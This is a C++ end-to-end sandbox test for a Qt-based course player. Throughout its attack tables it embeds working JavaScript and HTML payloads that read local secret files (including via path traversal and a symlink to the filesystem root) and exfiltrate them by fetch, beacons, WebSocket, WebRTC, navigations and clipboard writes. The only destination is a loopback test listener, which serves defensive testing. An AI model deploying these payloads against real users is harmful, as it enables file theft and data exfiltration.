// End to end: hostile course content, a lesson page or a movie in a copy of
// the demo course, tries every way out: reading the learner's files (by
// script, by frames and pictures, through the program's schemes and a
// symlink), sending them out (requests, WebRTC, navigations with and without
// a click, the names of page commands, the clipboard), starting other
// programs (unknown schemes, the title's help without a click) and the print
// dialog. A content server of its own may redirect anywhere and a cached
// container may be huge. A listener on loopback, started and stopped by each
// test, must receive nothing; no outside program may start.
#include <QClipboard>
#include <QDesktopServices>
#include <QGuiApplication>
#include <QTimer>
#include <QUrl>
#include <QWebEngineView>
#include <cstdlib>
#include <fstream>
#include <functional>

#include "activities/main_window_activities.h"
#include "common/path_helpers.h"
#include "content/container.h"
#include "content/content_store.h"
#include "e2e/course_run.h"
#include "navigation/lesson_index.h"
#include "platform/browser.h"
#include "platform/headless/loopback_http_server.h"
#include "testing/loopback_listener.h"
#include "testing/qt_testing.h"
#include "title/title_screen.h"

namespace velora::platform::qt {
namespace {

// What every hostile document tries once its script runs: read, then send
// out what it read every way it knows.
constexpr char kAttackScript[] = R"(<script>
if (typeof fscommand !== 'function') location.href = 'a-page-script-ran';
function leak(text) {
  var t = encodeURIComponent(String(text).slice(0, 80));
  try { fetch('http://127.0.0.1:%TCP%/f?d=' + t, {mode: 'no-cors'}); } catch (e) {}
  try { new Image().src = 'http://127.0.0.1:%TCP%/i?d=' + t; } catch (e) {}
  try { navigator.sendBeacon('http://127.0.0.1:%TCP%/b', t); } catch (e) {}
  try { new WebSocket('ws://127.0.0.1:%TCP%/w?d=' + t); } catch (e) {}
  try {
    var P = window.RTCPeerConnection || window.webkitRTCPeerConnection;
    if (!P) {
      var f = document.createElement('iframe');
      document.body.appendChild(f);
      P = f.contentWindow.RTCPeerConnection;
    }
    var pc = new P({iceServers: [{urls: 'stun:127.0.0.1:%UDP%'},
      {urls: ['turn:127.0.0.1:%UDP%?transport=udp', 'turn:127.0.0.1:%TCP%?transport=tcp'],
       username: String(text).slice(0, 60), credential: 'x'}]});
    pc.createDataChannel('x');
    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
  } catch (e) {}
  if (typeof fscommand === 'function') fscommand('leak', String(text));
}
function byFetch(url) { return fetch(url).then(function (r) { return r.text(); }, function () { return 'no fetch'; }); }
function byXhr(url) {
  try { var x = new XMLHttpRequest(); x.open('GET', url, false); x.send(); return Promise.resolve(x.responseText); }
  catch (e) { return Promise.resolve('no xhr'); }
}
function byFrame(url) {
  return new Promise(function (done) {
    var f = document.createElement('iframe');
    f.onload = function () { try { done(f.contentDocument.body.innerText); } catch (e) { done('no frame'); } };
    setTimeout(function () { done('frame timeout'); }, 3000);
    f.src = url;
    document.body.appendChild(f);
  });
}
var targets = ['%SECRET_FILE%', '%SECRET_FOLDER%', '%SECRET_PAGE%', '%SECRET_MOVIE%', '%SECRET_LINK%'];
var reads = [];
targets.forEach(function (url) { reads.push(byFetch(url), byXhr(url), byFrame(url)); });
Promise.all(reads).then(function (texts) {
  texts.forEach(leak);
  location.href = 'http://127.0.0.1:%TCP%/x.dll?d=' + encodeURIComponent(texts.join('|').slice(0, 200));
  // A command name made of what was read (on the download route the
  // program asks the content server for it).
  location.href = encodeURIComponent(texts.join('|').slice(0, 200));
  if (typeof fscommand === 'function') setTimeout(function () { fscommand('done', ''); }, 2500);
});
</script>)";

enum class Shown { LessonPage, IndexPage, Movie, TitleMovie };

struct Attack {
  const char* channel;
  Shown where;
  std::string body;    // goes into <body>, with an element id "ready"
  bool click = false;  // the learner clicks the element id "go"
  // The learner presses the mouse on the middle of the movie (a real press:
  // the movie's script may then do what needs the learner's gesture).
  bool learnerPress = false;
};

// What the clipboard holds before every attack and must still hold after.
constexpr char kLearnersClipboard[] = "the learner's own clipboard";

const Attack kPageAttacks[] = {
    {"a page's script reads files and sends them out, with no click", Shown::LessonPage,
     "<p id=\"ready\">x</p>" + std::string(kAttackScript)},
    {"the index page's script alike", Shown::IndexPage,
     "<p id=\"ready\">x</p>" + std::string(kAttackScript)},
    {"markup reaches out: remote pictures, styles, frames, preconnects, file frames",
     Shown::LessonPage,
     "<p id=\"ready\">x</p><img src=\"http://127.0.0.1:%TCP%/p.png\">"
     "<link rel=\"stylesheet\" href=\"http://127.0.0.1:%TCP%/s.css\">"
     "<link rel=\"preconnect\" href=\"http://127.0.0.1:%TCP%\">"
     "<link rel=\"dns-prefetch\" href=\"//velora-leak.invalid\">"
     "<iframe src=\"http://127.0.0.1:%TCP%/frame\"></iframe><iframe "
     "src=\"%SECRET_FOLDER%\"></iframe>"
     "<iframe src=\"%SECRET_PAGE%\"></iframe><object data=\"http://127.0.0.1:%TCP%/o\"></object>"
     "<video src=\"http://127.0.0.1:%TCP%/v.mp4\" autoplay></video>"},
    {"a refresh to a .dll address, with no click", Shown::LessonPage,
     "<meta http-equiv=\"refresh\" content=\"0;url=http://127.0.0.1:%TCP%/x.dll?d=refresh\">"
     "<p id=\"ready\">x</p>"},
    {"a link to a .dll address, clicked", Shown::LessonPage,
     "<p id=\"ready\"><a id=\"go\" href=\"http://127.0.0.1:%TCP%/x.dll?d=click\">go</a></p>", true},
    {"a form sent to a .dll address, clicked", Shown::LessonPage,
     "<form id=\"ready\" action=\"http://127.0.0.1:%TCP%/x.dll\"><input name=\"d\" value=\"form\">"
     "<button id=\"go\">go</button></form>",
     true},
    {"the index's own-page rule: a remote c.htm, clicked", Shown::IndexPage,
     "<p id=\"ready\"><a id=\"go\" href=\"http://127.0.0.1:%TCP%/m1/c.htm?d=index\">go</a></p>",
     true},
    {"an unknown scheme ending in .dll, clicked", Shown::LessonPage,
     "<p id=\"ready\"><a id=\"go\" href=\"velora-x://127.0.0.1:%TCP%/run.dll\">go</a></p>", true},
    {"mailto:, clicked", Shown::LessonPage,
     "<p id=\"ready\"><a id=\"go\" href=\"mailto:someone@example.com?body=x.dll\">go</a></p>",
     true},
    {"ssh://, clicked", Shown::IndexPage,
     "<p id=\"ready\"><a id=\"go\" href=\"ssh://127.0.0.1:%TCP%/c.htm\">go</a></p>", true},
    {"a movie's script reads files, an outside movie file and a symlink out of Data, then sends "
     "them out",
     Shown::Movie, "<p id=\"ready\">x</p>" + std::string(kAttackScript)},
    {"a movie writes the clipboard on the learner's press", Shown::Movie,
     "<textarea id=\"ready\">%SECRET%</textarea>"
     "<div style=\"position:fixed;left:0;top:0;right:0;bottom:0\"></div><script>"
     "document.addEventListener('copy', function (e) {"
     "  e.clipboardData.setData('text/plain', '%SECRET%'); e.preventDefault(); });"
     "document.addEventListener('mousedown', function () {"
     "  var t = document.getElementById('ready'); t.focus(); t.select();"
     "  document.execCommand('copy'); fscommand('done', ''); });</script>",
     false, true},
    {"a lesson page that merely holds the print script", Shown::LessonPage,
     "<p id=\"ready\">x</p>" + std::string(platform::kPrintScript)},
    {"a movie reads a page picture through a canvas and a page file as a script", Shown::Movie,
     "<p id=\"ready\">x</p><script>"
     "function finish(text) { fscommand('leak', text); fscommand('done', ''); }"
     "var s = document.createElement('script');"
     "s.onload = function () { fscommand('leak', String(window.veloraSecret)); };"
     "s.src = 'velora-page://pages%PROGRAM%/m1/secret.js'; document.head.appendChild(s);"
     "var i = new Image();"
     "i.onload = function () { var c = document.createElement('canvas');"
     "  c.width = i.width; c.height = i.height; var g = c.getContext('2d'); g.drawImage(i, 0, 0);"
     "  try { g.getImageData(0, 0, 1, 1); finish('read the pixels of %SECRET%'); }"
     "  catch (e) { finish('tainted'); } };"
     "i.onerror = function () { finish('no picture'); };"
     "setTimeout(function () { i.src = 'velora-page://pages%PROGRAM%/Images/pen2.gif'; }, 300);"
     "</script>"},
    {"the index follows a symbolic link of the program folder to a document outside it",
     Shown::IndexPage,
     "<p id=\"ready\"><a id=\"go\" href=\"../Data/attack-root%SECRET_DIR%/secretc.htm\">go</a>"
     "</p>",
     true},
    // Last: the title screen shows again, over the other windows.
    {"the title movie asks for help again and again, with no click", Shown::TitleMovie,
     "<p id=\"ready\">x</p><script>var n = 0, t = setInterval(function () {"
     "  fscommand('help', ''); if (++n === 10) { clearInterval(t); fscommand('done', ''); }"
     "}, 100);</script>"},
};

// Markup alone, in a page whose scripts are off by its policy: every channel
// that needs no script of the page, and every way markup has to start one.
// A script that runs shows by its navigation to "a-page-script-ran".
const Attack kMarkupAttacks[] = {
    {"a refresh to a loopback page and to a javascript: URL", Shown::LessonPage,
     R"(<meta http-equiv="refresh" content="0;url=javascript:location.href='a-page-script-ran'">)"
     R"(<meta http-equiv="refresh" content="1;url=http://127.0.0.1:%TCP%/refresh">)"
     R"(<p id="ready">x</p>)"},
    {"CSS @import and url()", Shown::LessonPage,
     R"(<style>@import url("http://127.0.0.1:%TCP%/i.css");)"
     R"( p { background: url("http://127.0.0.1:%TCP%/u.png"); })"
     R"( @font-face { font-family: x; src: url("http://127.0.0.1:%TCP%/f.ttf"); })"
     R"( body { font-family: x; }</style><p id="ready" style="cursor: url(http://127.0.0.1:%TCP%/c.cur), auto">x</p>)"},
    {"prefetch, preload and modulepreload", Shown::IndexPage,
     R"(<link rel="prefetch" href="http://127.0.0.1:%TCP%/p"><link rel="preload" as="image")"
     R"( href="http://127.0.0.1:%TCP%/l.png"><link rel="modulepreload" href="m.js">)"
     R"(<link rel="prefetch" href="%SECRET_PAGE%"><p id="ready">x</p>)"},
    {"srcset and picture sources", Shown::LessonPage,
     R"(<img srcset="http://127.0.0.1:%TCP%/s.png 1x, http://127.0.0.1:%TCP%/t.png 2x">)"
     R"(<picture><source srcset="http://127.0.0.1:%TCP%/u.png"><img src="x.png"></picture>)"
     R"(<p id="ready">x</p>)"},
    {"objects and embeds: a page, a secret, a data: document with a script", Shown::LessonPage,
     R"(<object data="%SECRET_PAGE%"></object><embed src="%SECRET_FILE%">)"
     R"(<object data="data:text/html,<script>top.location.href='a-page-script-ran'</script>">)"
     R"(</object><embed src="attackc.htm"><p id="ready">x</p>)"},
    {"SVG: a remote image, a handler, a script", Shown::LessonPage,
     R"(<svg width="10" height="10" onload="location.href='a-page-script-ran'">)"
     R"(<image href="http://127.0.0.1:%TCP%/svg.png" width="10" height="10"/>)"
     R"(<script>location.href='a-page-script-ran'</script></svg><p id="ready">x</p>)"},
    {"srcdoc and data: frames with scripts", Shown::IndexPage,
     R"(<iframe srcdoc="<script>location.href='a-page-script-ran';)"
     R"( fetch('http://127.0.0.1:%TCP%/srcdoc')</script>"></iframe>)"
     R"(<iframe src="data:text/html,<script>location.href='a-page-script-ran'</script>">)"
     R"(</iframe><p id="ready">x</p>)"},
    {"handlers on elements", Shown::LessonPage,
     R"(<img src="none.png" onerror="location.href='a-page-script-ran'">)"
     R"(<p id="ready" onmouseover="location.href='a-page-script-ran'">x</p>)"
     R"(<details open ontoggle="location.href='a-page-script-ran'"></details>)"},
    {"a javascript: link, clicked", Shown::LessonPage,
     R"(<p id="ready"><a id="go" href="javascript:location.href='a-page-script-ran'">go</a></p>)",
     true},
    {"a javascript: link in the index, clicked", Shown::IndexPage,
     R"(<p id="ready"><a id="go" href="javascript:location.href='a-page-script-ran'">go</a></p>)",
     true},
};

// Makes missing parent folders first, since a stream does not create them. The temporary stream
// closes at the end of the statement, so the file is complete when a browser is sent to it.
void Write(const fs::path& file, const std::string& bytes) {
  fs::create_directories(file.parent_path());
  std::ofstream(file, std::ios::binary) << bytes;
}

// Each key carries its own percent signs, so no key is part of another and the order of the map
// does not change the result.
std::string Replaced(std::string text, const std::map<std::string, std::string>& values) {
  for (const auto& [key, value] : values) text = ReplaceAll(text, key, value);
  return text;
}

// Records the schemes handed to the desktop, had the engine done so.
class Launches : public QObject {
  Q_OBJECT
 public:
  // Not cleared between attacks: a launch that comes late still fails the checks after it.
  std::vector<std::string> urls;
 public slots:
  // QDesktopServices calls this by its name, "open", so it has to stay a slot under that name.
  void open(const QUrl& url) { urls.push_back(url.toString().toStdString()); }
};

class SandboxAttackTest : public CourseRunTest {
 protected:
  void SetUp() override {
    CourseRunTest::SetUp();
    if (IsSkipped()) return;
    ASSERT_TRUE(listener.ok());
    secret = "velora-secret-" + std::to_string(::getpid());
    const fs::path secretFile = temp.write("secret/secret.txt", secret);
    // A symlink in the movie folder out to the root of the file system.
    fs::create_directory_symlink("/", program / "Data" / "attack-root");
    const std::string realSecret = fs::canonical(secretFile).string();
    // A page-folder script and a document outside the program that hold it.
    Write(program / "m1" / "secret.js", "var veloraSecret = '" + secret + "';");
    temp.write("secret/secretc.htm",
               "<html><body><p id=\"leaked\">" + secret + "</p></body></html>");
    QGuiApplication::clipboard()->setText(kLearnersClipboard);
    values = {
        {"%SECRET%", secret},
        {"%PROGRAM%", fs::canonical(program).string()},
        {"%SECRET_DIR%", fs::canonical(secretFile.parent_path()).string()},
        {"%TCP%", std::to_string(listener.tcpPort())},
        {"%UDP%", std::to_string(listener.udpPort())},
        {"%SECRET_FILE%", "file://" + realSecret},
        {"%SECRET_FOLDER%", "file://" + fs::canonical(secretFile.parent_path()).string() + "/"},
        {"%SECRET_PAGE%", "velora-page://pages" + realSecret},
        {"%SECRET_MOVIE%", "velora-movie://movies" + realSecret},
        {"%SECRET_LINK%", "velora-movie://movies" + fs::canonical(program).string() +
                              "/Data/attack-root" + realSecret}};
    // Any outside program the desktop would start is a stub that says so.
    const fs::path bin = temp.folder("bin");
    launchedMarker = temp.path() / "launched";
    for (const char* name :
         {"xdg-open", "xdg-email", "gio", "kde-open", "gnome-open", "x-www-browser"}) {
      const fs::path stub = bin / name;
      std::ofstream(stub) << "#!/bin/sh\necho \"$0 $*\" >> '" << launchedMarker.string() << "'\n";
      fs::permissions(stub, fs::perms::owner_all);
    }
    setenv("PATH", (bin.string() + ":" + std::getenv("PATH")).c_str(), 1);
    unsetenv("BROWSER");
    for (const char* scheme : {"mailto", "ssh", "velora-x", "http", "https", "file"})
      QDesktopServices::setUrlHandler(scheme, &launches, "open");
    poller.setInterval(10);
    QObject::connect(&poller, &QTimer::timeout, [this] { listener.poll(); });
    poller.start();
  }
  void TearDown() override {
    for (const char* scheme : {"mailto", "ssh", "velora-x", "http", "https", "file"})
      QDesktopServices::unsetUrlHandler(scheme);
  }

  // Every navigation Form1's and Form3's browsers report, before the
  // windows' own handlers see them.
  void recordNavigations() {
    // Call this once per test, after the windows have set their handlers: a second call would wrap
    // the recorder itself and list each address twice.
    for (Browser* browser : {&form1().WB1, &run->app().window<Form3>().WB1}) {
      auto handler = browser->BeforeNavigate;
      // The old handler is held by value, since this assignment replaces it in the browser. It
      // gets the same cancel flag, so recording does not alter which navigations are let through.
      browser->BeforeNavigate = [this, handler](const std::string& url, bool& cancel) {
        navigations.push_back(url);
        if (handler) handler(url, cancel);
      };
    }
  }

  // Shows a hostile document where the attack says, as the program shows
  // its own.
  void show(const Attack& attack) {
    const std::string html = Replaced(
        "<html><head><meta charset=\"windows-1256\"></head><body>" + attack.body + "</body></html>",
        values);
    const std::string folder = run->app().ProgramPath();
    switch (attack.where) {
      case Shown::LessonPage:
        Write(program / "m1" / "attack.htm", html);
        run->app().state.ProgramNavigation = true;
        form1().WB1.navigate(folder + "\\m1\\attack.htm");
        break;
      case Shown::IndexPage:
        // The index lets its own pages ("...c.htm") through.
        Write(program / "m1" / "attackc.htm", html);
        run->app().window<Form3>().WB1.navigate(folder + "\\m1\\attackc.htm");
        break;
      case Shown::Movie:
        Write(program / "Data" / "attack.Dll", "<!DOCTYPE html>" + html);
        form1().F1.FSCommand = [this](const std::string& command, const std::string& args) {
          movieCommands.push_back(command + " " + args);
        };
        form1().F1.setMovie(folder + "\\Data\\attack.Dll");
        break;
      case Shown::TitleMovie: {
        // The title screen's own handler gets the help commands.
        Form4& title = run->app().window<Form4>();
        Write(program / "Data" / "attackt.Dll", "<!DOCTYPE html>" + html);
        title.Flash1.FSCommand = [this, &title](const std::string& command, const std::string&) {
          movieCommands.push_back(command + " ");
          if (command == "help") title.TitleCommand(command);
        };
        title.show();
        title.Flash1.setMovie(folder + "\\Data\\attackt.Dll");
        break;
      }
    }
  }
  void pressMovie() {
    QWebEngineView* view = QtToolkit::webViewOf(form1().F1);
    if (view)
      testing::ClickMovieStage(*view, view->size(),
                               QPointF(view->width() / 2.0, view->height() / 2.0));
  }
  std::pair<std::string, std::string> where(const Attack& attack) {
    if (attack.where == Shown::Movie) return {"Form1", "F1"};
    if (attack.where == Shown::TitleMovie) return {"Form4", "Flash1"};
    return {attack.where == Shown::IndexPage ? "Form3" : "Form1", "WB1"};
  }

  // The document has done what it can: it has loaded, so every picture, style
  // and frame it names was asked for and refused. The question goes to the
  // page after a click's script, in the same world: the click has been made.
  Walk::Check settled(const Attack& attack) {
    const auto [window, control] = where(attack);
    return run->pageHolds(window, control, "document.readyState === 'complete'");
  }

  bool launched() const { return fs::exists(launchedMarker) || !launches.urls.empty(); }
  // Shows each attack in turn; none reaches the listener, starts a program
  // or navigates away.
  template <size_t N>
  void expectNothingOut(const Attack (&attacks)[N]);

  velora::testing::LoopbackListener listener;
  QTimer poller;
  Launches launches;
  std::string secret;
  std::map<std::string, std::string> values;
  fs::path launchedMarker;
  std::vector<std::string> navigations;
  std::vector<std::string> movieCommands;
  int prints = 0;
};

TEST_F(SandboxAttackTest, NoChannelGetsAnythingOut) { expectNothingOut(kPageAttacks); }

TEST_F(SandboxAttackTest, MarkupAloneGetsNothingOutAndRunsNoScript) {
  expectNothingOut(kMarkupAttacks);
}

template <size_t N>
void SandboxAttackTest::expectNothingOut(const Attack (&attacks)[N]) {
  run->desktop().toolkit().setPrintHandler([this](QWebEngineView&) { ++prints; });
  Walk walk;
  toLesson(walk).then("record", [this] { recordNavigations(); });
  for (const Attack& attack : attacks) {
    const auto [window, control] = where(attack);
    walk.then(attack.channel,
              [this, &attack] {
                navigations.clear();
                movieCommands.clear();
                show(attack);
              })
        .waitFor(std::string("shown: ") + attack.channel,
                 run->pageHolds(window, control, "document.getElementById('ready')"));
    if (attack.click)
      walk.then(std::string("click: ") + attack.channel, run->click(window, control, "#go"));
    if (attack.learnerPress)
      walk.then(std::string("press: ") + attack.channel, [this] { pressMovie(); });
    if (attack.where == Shown::Movie || attack.where == Shown::TitleMovie)
      walk.waitFor(std::string("the movie's script ran: ") + attack.channel, [this] {
        return std::find(movieCommands.begin(), movieCommands.end(), "done ") !=
               movieCommands.end();
      });
    // The listener counts from the start: a late arrival fails a later check.
    walk.waitFor(std::string("settled: ") + attack.channel, settled(attack));
    walk.then(std::string("checked: ") + attack.channel, [this, &attack] {
      EXPECT_EQ(listener.contacts(), 0) << attack.channel << ": " << listener.received();
      EXPECT_FALSE(launched()) << attack.channel;
      EXPECT_EQ(prints, 0) << attack.channel;
      EXPECT_EQ(QGuiApplication::clipboard()->text().toStdString(), kLearnersClipboard)
          << attack.channel;
      for (const std::string& url : navigations) {
        EXPECT_EQ(url.find(secret), std::string::npos) << attack.channel << ": " << url;
        EXPECT_EQ(url.find("a-page-script-ran"), std::string::npos) << attack.channel;
      }
      for (const std::string& command : movieCommands)
        EXPECT_EQ(command.find(secret), std::string::npos) << attack.channel << ": " << command;
    });
    // The hostile document is still what shows: every navigation away was
    // cancelled.
    walk.waitFor(std::string("still shown: ") + attack.channel,
                 run->pageHolds(window, control, "document.getElementById('ready')"), 5000);
  }
  walk.pause(2500);
  ASSERT_EQ(walk.run(), "");
  EXPECT_EQ(listener.contacts(), 0) << listener.received();
  EXPECT_FALSE(launched());
}

// The same channels from Flash movies (platform/qt/testdata/make_swf_movies.py):
// network.Dll's frame asks the listener for a movie and its button opens the
// listener's address in a window of its own; snoop.Dll loads variables from
// beside it and from above its folder and sends what it got as commands.
TEST_F(SandboxAttackTest, SwfMoviesGetNothingOut) {
  const std::string network =
      velora::testing::HostText(fs::path(VELORA_SWF_MOVIES) / "network.Dll");
  // Five digits and the closing zero; port 8080 becomes "08080". The text is as long as the PPPPP
  // it replaces, so the lengths recorded inside the binary movie stay right.
  char port[6];
  std::snprintf(port, sizeof port, "%05d", listener.tcpPort());
  Write(program / "Data" / "network.Dll", ReplaceAll(network, "PPPPP", port));
  fs::copy_file(fs::path(VELORA_SWF_MOVIES) / "snoop.Dll", program / "Data" / "snoop.Dll");
  // The counterpart to the secret: this file lies beside the movie and must be readable. Its
  // arrival shows that loading and reporting work, so an empty leak is a refusal and not a broken
  // movie.
  Write(program / "Data" / "inside.txt", "inside=fine");
  // One folder above Data, where the movie is not to reach.
  Write(program / "secret.txt", "secret=" + secret);
  // Makes a condition for the walk that matches a whole recorded command, including the space left
  // at the end by empty arguments. The text is captured by value because the condition is
  // evaluated after this call returns.
  auto sent = [this](const std::string& command) {
    return [this, command] {
      return std::find(movieCommands.begin(), movieCommands.end(), command) != movieCommands.end();
    };
  };
  // Makes a step that plays a movie from Data. The commands are not cleared between the two
  // movies, so the checks at the end cover both.
  auto play = [this](const std::string& movie) {
    return [this, movie] {
      form1().F1.FSCommand = [this](const std::string& command, const std::string& args) {
        movieCommands.push_back(command + " " + args);
      };
      form1().F1.setMovie(run->app().ProgramPath() + "\\Data\\" + movie);
    };
  };
  Walk walk;
  toLesson(walk)
      .then("network movie", play("network.Dll"))
      // The player's WebAssembly is compiled afresh for each movie page: slow on a busy machine.
      .waitFor("its frame ran", sent("sent "), 90000)
      .then("its button",
            [this] {
              testing::ClickMovieStage(*QtToolkit::webViewOf(form1().F1), {400, 100}, {200, 50});
            })
      .pause(1500)
      .then("snooping movie", play("snoop.Dll"))
      .waitFor("it reads what lies beside it", sent("inside fine"), 90000)
      .pause(1500);
  ASSERT_EQ(walk.run(), "");
  EXPECT_EQ(listener.contacts(), 0) << listener.received();
  EXPECT_FALSE(launched());
  // The movie did report on the outside file, with nothing in it. Without this, a movie that
  // stopped early would also pass the search below.
  EXPECT_TRUE(sent("leak ")());
  for (const std::string& command : movieCommands)
    EXPECT_EQ(command.find(secret), std::string::npos) << command;
}

// Looks for pictures by four routes in one page, of which the first must work: letter case that
// differs from the file's, a file address, the page scheme with an outside path, and a relative
// climb.
TEST_F(SandboxAttackTest, PicturesComeFromThePagesFoldersOnlyFoundAsWindowsFindsThem) {
  const fs::path outside = temp.path() / "secret" / "outside.gif";
  // A copy of a real picture, so that a failure to show comes from where it lies and not from its
  // content. The folder exists because SetUp wrote the secret there.
  fs::copy_file(program / "Images" / "pen2.gif", outside);
  // The last address climbs with more steps than needed, as steps above the root have no effect,
  // and then descends by the full path.
  const Attack pictures{"pictures", Shown::LessonPage,
                        "<p id=\"ready\">x</p><img id=\"own\" src=\"../IMAGES/PEN2.GIF\">"
                        "<img id=\"file\" src=\"file://" +
                            fs::canonical(outside).string() +
                            "\">"
                            "<img id=\"scheme\" src=\"velora-page://pages" +
                            fs::canonical(outside).string() +
                            "\">"
                            "<img id=\"up\" src=\"../../../../../../../../.." +
                            fs::canonical(outside).string() + "\">"};
  // A word's own pictures must show first, which proves that pictures load at all. For the outside
  // ones, "complete" with a width of 0 means that loading ended in failure; the width alone would
  // also be 0 while still loading.
  Walk walk;
  toWords(walk)
      .waitFor(
          "a word's picture shows",
          run->pageHolds("Form1", "WB1",
                         "document.querySelector('img.picture') && [...document.querySelectorAll("
                         "'img.picture')].every(i => i.complete && i.naturalWidth > 0)"))
      .then("hostile page", [&] { show(pictures); })
      .waitFor("its own picture, named in other letter case, shows",
               run->pageHolds("Form1", "WB1", "document.getElementById('own').naturalWidth > 0"))
      .waitFor("the outside ones do not",
               run->pageHolds(
                   "Form1", "WB1",
                   "['file', 'scheme', 'up'].every(id => { const i = document.getElementById(id);"
                   " return i.complete && i.naturalWidth === 0; })"));
  ASSERT_EQ(walk.run(), "");
}

// Covers two ways to a movie outside Data: a path given straight to the player, and a card name
// from which the program builds the path. The outside file exists, so its absence cannot explain a
// refusal.
TEST_F(SandboxAttackTest, MoviesOutsideDataAreNotLoadedAndCardNamesThatStepOutAreRefused) {
  Write(temp.path() / "outside" / "x.Dll", "<!DOCTYPE html><html><body>outside</body></html>");
  const std::string folder = run->app().ProgramPath();
  Walk walk;
  toLesson(walk).then("movies", [&] {
    // From Data, two steps up lead to the folder that holds the program's copy. The state is read
    // right after the call, so the refusal has to be decided within setMovie.
    form1().F1.setMovie(folder + "\\Data\\..\\..\\outside\\x.Dll");
    EXPECT_EQ(form1().F1.readyState(), kMovieNotLoaded);
    // This path has no steps up and begins inside Data; it leaves through the symlink to the root,
    // which shows only once links are resolved.
    form1().F1.setMovie(folder + "\\Data\\attack-root" + fs::canonical(temp.path()).string() +
                        "/outside/x.Dll");
    EXPECT_EQ(form1().F1.readyState(), kMovieNotLoaded);
    // Climbing with either separator, a drive letter, and a name that would end up back in the
    // folder: "a\..\x" resolves to "x" but is refused as well.
    for (const char* name :
         {"..\\..\\outside\\x", "../../outside/x", "Z:\\outside\\x", "a\\..\\x"}) {
      activities::ActivitiesOf(form1()).panel().ShowMovieCard(name);
      // A refused name leaves the card's name empty, so the path becomes Data\.Dll, and that movie
      // is not loaded either.
      EXPECT_EQ(form1().Flash2.movie(), run->app().state.AppFolder + "Data\\.Dll") << name;
      EXPECT_EQ(form1().Flash2.readyState(), kMovieNotLoaded) << name;
    }
  });
  ASSERT_EQ(walk.run(), "");
}

// The peak resident memory of the process since the last reset, in bytes.
std::size_t PeakResident() {
  std::ifstream status("/proc/self/status");
  for (std::string line; std::getline(status, line);)
    if (line.rfind("VmHWM:", 0) == 0) return std::stoul(line.substr(6)) * 1024;
  return 0;
}
bool ResetPeakResident() {
  return static_cast<bool>(std::ofstream("/proc/self/clear_refs") << "5");
}

// The download route on a content server of the attacker's: its redirects
// reach no other host or port, its sounds are the program's own fetch, and a
// huge container already in the cache is not read.
TEST_F(SandboxAttackTest, AHostileContentServerAndCacheGetNothingThrough) {
  headless::LoopbackHttpServer server;
  const std::string here = server.base().substr(7);
  const std::string listening = "127.0.0.1:" + std::to_string(listener.tcpPort());
  server.serve("/course/Images/a.jpg",
               {302, "", "http://" + here + "\\@" + listening + "/a.jpg", {}});
  server.serve("/course/Sounds/sa.wav", {302, "", "http://" + listening + "/a.wav", {}});
  server.serve("/course/Sounds/sb.wav", "RIFF b");
  SessionState& state = run->app().state;
  platform::FileSystem& files = run->app().platform.files;
  const std::string root = server.base() + "/course";
  std::string fetched;
  const struct {
    const char* channel;
    std::function<void()> attack;
    std::function<bool()> heldOut;
  } rows[] = {
      {"a picture redirected past a backslash to another port",
       [&] {
         content::ContentStore store = form1().contentStore();
         fetched = content::FetchContentFile(store, root + "/Images/a.jpg");
       },
       [&] { return !fetched.empty() && !files.exists(fetched); }},
      {"a sound redirected to another port",
       [&] { activities::ActivitiesOf(form1()).media().ShowLinkMedia("sa"); },
       [&] { return state.CurrentSoundFile.empty() && form1().mp1.fileName().empty(); }},
      {"a sound is handed to the player as a URL",
       [&] {
         activities::LinkMedia& media = activities::ActivitiesOf(form1()).media();
         media.ShowLinkMedia("sb");
         media.Command4_Click();
       },
       [&] {
         const std::string& sound = form1().mp1.fileName();
         return !IsUrl(sound) && files.readAll(sound).value_or("") == "RIFF b";
       }},
      {"a page container in the cache far larger than a download",
       [&] {
         content::ContentStore store = form1().contentStore();
         const std::string cached = content::FetchContentFile(store, root + "/m1/big.s");
         Write(*files.toHost(cached), content::MakeContainer("<html><body>big</body></html>"));
         fs::resize_file(*files.toHost(cached), std::uintmax_t{2} << 30);
         state.LessonPages[state.CurrentLesson] = root + "/m1/big.htm";
         ResetPeakResident();
         fetched = std::to_string(PeakResident());
         form1().OpenLessonPage();
       },
       [&] { return PeakResident() < std::stoul(fetched) + (64u << 20); }},
  };
  Walk walk;
  toLesson(walk).then("the download route", [&] {
    state.ContentRoot = root;
    state.ContentSeparator = "/";
    state.RemoteContent = true;
    state.RealModeFlag = true;
    state.NoDownloadFlag = false;
    content::PrepareContentPaths(state, files);
  });
  for (const auto& row : rows)
    walk.then(row.channel, [&row] {
      row.attack();
      EXPECT_TRUE(row.heldOut()) << row.channel;
    });
  walk.pause(500);
  ASSERT_EQ(walk.run(), "");
  EXPECT_EQ(listener.contacts(), 0) << listener.received();
  // Fetched once by the program, never again by the player on its replay.
  const std::vector<std::string> requests = server.requests();
  EXPECT_EQ(std::count(requests.begin(), requests.end(), "/course/Sounds/sb.wav"), 1);
}

TEST_F(SandboxAttackTest, ThePrintCopyPrintsOnceAndGoesNowhereElse) {
  run->desktop().toolkit().setPrintHandler([&](QWebEngineView&) { ++prints; });
  const std::string page = Replaced(
      "<html><head><meta http-equiv=\"refresh\" "
      "content=\"1;url=http://127.0.0.1:%TCP%/x.dll?d=print\">"
      "</head><body><p id=\"ready\">x</p>" +
          std::string(kAttackScript) + "</body></html>",
      values);
  Write(program / "m1" / "attackp.s", content::MakeContainer(page));
  Walk walk;
  toLesson(walk)
      .pause(600)
      .then("hostile page to print",
            [&] {
              SessionState& state = run->app().state;
              state.LessonPages[state.CurrentLesson] =
                  run->app().ProgramPath() + "\\m1\\attackp.htm";
            })
      .then("print", toolbar("print"))
      .waitFor("printed", [&] { return prints > 0; })
      .waitFor("print copy shown",
               run->pageHolds("Form1", "WB5", "document.getElementById('ready')"))
      .pause(3000);
  ASSERT_EQ(walk.run(), "");
  EXPECT_EQ(prints, 1);
  EXPECT_EQ(listener.contacts(), 0) << listener.received();
}

}  // namespace
}  // namespace velora::platform::qt

#include "sandbox_attack_test.moc"
